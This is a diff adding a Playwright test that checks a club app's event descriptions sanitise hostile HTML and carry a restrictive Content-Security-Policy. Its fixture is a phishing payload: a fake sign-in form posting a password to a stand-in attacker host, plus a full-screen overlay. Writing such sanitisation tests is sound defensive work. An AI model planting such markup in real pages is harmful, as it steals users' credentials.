@@ -13,6 +13,7 @@ import {
   test,
   toast,
 } from '../support/fixtures';
+import { memberHome } from '../support/screen-states';
 
 /** Opens an event's details the way a card tap does. */
 async function openDetails(page: Page, eventId: number): Promise<void> {
@@ -538,4 +539,32 @@ test.describe('past events', () => {
       expect(refused.statusCode).toBe(400);
     }
   });
+});
+
+test('hostile markup in an event description renders as formatting, and its link leaves the app', async ({
+  page,
+  club,
+}) => {
+  club.db
+    .prepare('UPDATE events SET details = ? WHERE event_id = 101')
+    .run(
+      '<p>Black tie.</p><form action="https://evil.example/steal"><input name="p" type="password"><button>Sign in</button></form>' +
+        '<a href="https://tickets.example/gala" class="back">Tickets</a><p style="position:fixed;inset:0">Covered</p>',
+    );
+  await memberHome(page, club);
+  await go(page, '/Events/', 'events');
+  await currentPage(page).locator('.event-card[data-event-id="101"] .event-title').click();
+  const description = currentPage(page).locator('.event-description');
+  await expect(description).toContainText('Black tie.');
+  await expect(description.locator('form, input, button, [style]')).toHaveCount(0);
+  await settled(page);
+  await description.locator('a', { hasText: 'Tickets' }).click();
+  await expect
+    .poll(() =>
+      page.evaluate(() => window.platformCalls?.find((call) => call.service === 'systemBrowser')?.args[0]),
+    )
+    .toBe('https://tickets.example/gala');
+  await expect(currentPage(page)).toHaveAttribute('data-name', 'events-details');
+  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  expect(policy).toContain("form-action 'none'");
 });
